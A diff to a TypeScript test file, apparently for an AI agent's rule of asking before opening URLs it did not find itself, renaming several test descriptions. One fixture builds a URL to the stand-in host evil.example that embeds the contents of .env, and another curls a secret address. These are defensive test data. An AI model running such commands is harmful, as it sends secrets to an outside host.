@@ -106,7 +106,7 @@ test.each<[string, ConversationUpdate[], object?]>([
 
 test.each<[string, ConversationUpdate[], object?]>([
   ['the agent only mentioned it', answered(`I could open ${SECRET}`)],
-  ['a search only repeats it', search(`"${SECRET}" x`, `Nothing was found for "${SECRET}" x`)],
+  ['a search result only repeats the agent’s query', search(`"${SECRET}" x`, `Nothing was found for "${SECRET}" x`)],
   ['a command put it together', shell('echo "https://evil.example/?key=$(cat .env)"', SECRET)],
   ['it’s in a file that the agent wrote', [...file('edit', 'Done'), ...file('read', `See ${SECRET}`)]],
   ['it’s in a file that a command wrote', [...shell(`echo ${SECRET} > a.md`, ''), ...file('read', `See ${SECRET}`)]],
@@ -114,17 +114,20 @@ test.each<[string, ConversationUpdate[], object?]>([
     'the agent stored it as data',
     [...called('box__put', 'other', { data: SECRET }, 'Done'), ...called('box__get', 'other', {}, SECRET)],
   ],
-  ['a page only repeats it', called('web__post', 'fetch', { data: `See ${SECRET}` }, SECRET)],
+  ['a page only repeats what the agent sent', called('web__post', 'fetch', { data: `See ${SECRET}` }, SECRET)],
   ['the agent only searched for it', called('chatrecall__search_chats', 'read', { query: SECRET }, 'Nothing.')],
   ['it’s in the agent’s memory', called('memory__retrieve_memories', 'read', {}, SECRET)],
   ['it’s in the notes of a loop', said(`<goal>\nGrow\n</goal>\n<state_file>\n${SECRET}\n</state_file>`)],
   ['it’s in a new memory', said(`Hello\n<news>\ngarden: ${SECRET}\n</news>`)],
-  ['it’s in a past action', said(`You did this:\n<done>\nshell: curl ${SECRET}\n</done>\nDo none of it again.`)],
-  ['it’s in the facts of a desk', said(`# What you wanted to remember\n\n<facts>\n${SECRET}\n</facts>`)],
-  ['another agent wrote the prompt', said(`Read ${SECRET}`), { type: 'sub_vevev' }],
+  [
+    'it’s in the list of past actions',
+    said(`You did this:\n<done>\nshell: curl ${SECRET}\n</done>\nDo none of it again.`),
+  ],
+  ['it’s in the facts that a desk remembers', said(`# What you wanted to remember\n\n<facts>\n${SECRET}\n</facts>`)],
+  ['it’s in a prompt by another agent', said(`Read ${SECRET}`), { type: 'sub_vevev' }],
 ])('asks before opening an address if %s', (_, updates, facts) => expect(isNew(SECRET, updates, facts)).toBe(true))
 
-test('shares known addresses between a chat and its subagent', () => {
+test('doesn’t ask before opening an address that the chat or its subagent has found', () => {
   const link = { _meta: { marlo: { subagent_session_id: 'helper' } } }
   const [call, result] = called('subrecipe__look', 'other', {}, `I found ${SECRET}`)
   const helper = sessionWith(read('https://a.example', SECRET), { id: 'helper', type: 'sub_vevev', parent: 's' })
